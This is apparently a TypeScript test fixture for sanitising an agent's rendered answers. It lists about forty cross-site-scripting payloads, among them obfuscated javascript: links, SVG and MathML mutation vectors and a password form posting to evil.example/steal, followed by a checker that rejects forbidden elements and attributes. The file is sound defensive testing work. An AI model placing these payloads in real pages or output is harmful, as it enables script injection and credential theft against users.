// Hostile answers for the sanitising tests: whatever an agent (or a page it quotes) might slip
// into the text, and the check that nothing of it can run.
import { expect } from 'vitest';

// Hostile answers: whatever an agent (or a page it quotes) might slip into the text.
export const HOSTILE: [string, string][] = [
  ['script element', '<script>alert(1)</script>正文'],
  ['script in Markdown', '正文\n\n<script src="https://evil.example/x.js"></script>'],
  ['event handler on image', '<img src="https://x.example/a.png" onerror="alert(1)">'],
  ['event handler on span turned link', '<span law="a" num="b" onclick="alert(1)">法</span>'],
  ['event handler on any element', '<p onmouseover="alert(1)" onfocus=alert(1) autofocus>p</p>'],
  ['javascript: Markdown link', '[点我](javascript:alert(1))'],
  ['javascript: Markdown link with entities', '[点我](jav&#x61;script:alert(1))'],
  ['javascript: Markdown autolink', '<javascript:alert(1)>'],
  ['javascript: HTML link', '<a href="javascript:alert(1)">x</a>'],
  ['javascript: HTML link, upper case and spaces', '<a href="  JaVaScRiPt:alert(1)">x</a>'],
  [
    'entity-encoded scheme',
    '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  ],
  ['hex entities with tab', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
  ['newline inside the scheme', '<a href="java\nscript:alert(1)">x</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['data: link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['data: image', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['data: Markdown image', '![x](data:image/png;base64,iVBORw0KGgo=)'],
  [
    'javascript: in a reference address',
    '<span website-title="t" website-url="javascript:alert(1)" website-logo="javascript:alert(2)">1</span>',
  ],
  ['svg with onload', '<svg onload="alert(1)"><circle r="4"/></svg>'],
  ['svg script', '<svg><script>alert(1)</script></svg>'],
  [
    'svg animate href',
    '<svg><a><animate attributeName="href" values="javascript:alert(1)"/><text y="20">x</text></a></svg>',
  ],
  ['svg use with data', '<svg><use href="data:image/svg+xml,<svg id=x onload=alert(1)>#x"/></svg>'],
  [
    'svg foreignObject',
    '<svg><foreignObject><iframe src="javascript:alert(1)"></iframe></foreignObject></svg>',
  ],
  [
    'MathML href',
    '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  ],
  [
    'MathML mutation',
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)></style></mglyph></table></mtext></math>',
  ],
  ['noscript mutation', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  ['iframe', '<iframe src="https://evil.example"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>alert(1)</script>"></iframe>'],
  [
    'object and embed',
    '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
  ],
  [
    'form',
    '<form action="https://evil.example/steal"><input name="pw" type="password"><button>登录</button></form>',
  ],
  ['form attribute on button', '<button formaction="javascript:alert(1)">x</button>'],
  ['style element', '<style>body{display:none}</style>正文'],
  [
    'style attribute',
    '<p style="position:fixed;inset:0;background:url(https://evil.example/p.png)">覆盖</p>',
  ],
  ['class injection', '<div class="van-overlay van-popup cursor">覆盖</div>'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  [
    'base and link',
    '<base href="https://evil.example/"><link rel="stylesheet" href="https://evil.example/x.css">',
  ],
  ['template', '<template><script>alert(1)</script></template>'],
  ['id clobbering', '<img id="platform" name="cookie" src="https://x.example/a.png">'],
  ['srcset', '<img src="https://x.example/a.png" srcset="javascript:alert(1) 1x">'],
  ['target', '<a href="https://example.com" target="_top">x</a>'],
];

/**
 * A single comma-separated selector, so one query finds an element of any of these names at any
 * depth. The SVG-only names stand beside svg so that a child left behind after its svg wrapper was
 * removed is still found. foreignObject keeps its capital because selectors match SVG element
 * names by case.
 */
const FORBIDDEN_ELEMENTS =
  'script, style, iframe, frame, frameset, object, embed, form, input, button, textarea, select, svg, math, meta, base, link, template, noscript, animate, use, foreignObject';

/**
 * Checks the built DOM tree instead of the HTML string, so markup that was escaped into plain text
 * passes. The root itself is not examined, only its descendants, and an empty root passes. The
 * first expectation that fails throws and ends the walk.
 */
export function assertInert(root: HTMLElement) {
  expect(root.querySelectorAll(FORBIDDEN_ELEMENTS)).toHaveLength(0);
  for (const element of root.querySelectorAll('*')) {
    for (const attribute of element.attributes) {
      // HTML parsing lowers attribute names, but SVG attributes can keep capitals, so the name is
      // lowered before the comparisons below.
      const name = attribute.name.toLowerCase();
      // The prefix covers every event handler without a list to maintain. The message names the
      // place, such as "IMG onerror".
      expect(name.startsWith('on'), `${element.tagName} ${name}`).toBe(false);
      // These fail by being present, whatever their value, even an empty one. An id or name can
      // make an element reachable as a property of document or window, hiding what was there.
      expect(['style', 'id', 'name', 'srcset', 'target', 'formaction', 'xlink:href', 'action']).not.toContain(
        name,
      );
      // The browser does not load the two website attributes itself, but they carry addresses for
      // whoever reads the link's attributes, so they meet the same rule as href and src.
      if (['href', 'src', 'website-url', 'website-logo'].includes(name)) {
        // The value is read after entities are decoded, so "jav&#x61;script:" is compared as
        // "javascript:". The anchor makes relative addresses, empty values and leading spaces
        // fail, while "HTTPS:" passes.
        expect(attribute.value).toMatch(/^(https?:|tel:|mailto:)/i);
      }
      // The first class must match as a whole word: "cursor" and "language-ts" pass, while
      // "cursors", an empty value and "van-overlay van-popup cursor" fail.
      if (name === 'class') expect(attribute.value).toMatch(/^(cursor|language-[\w-]+)( |$)/);
    }
  }
}
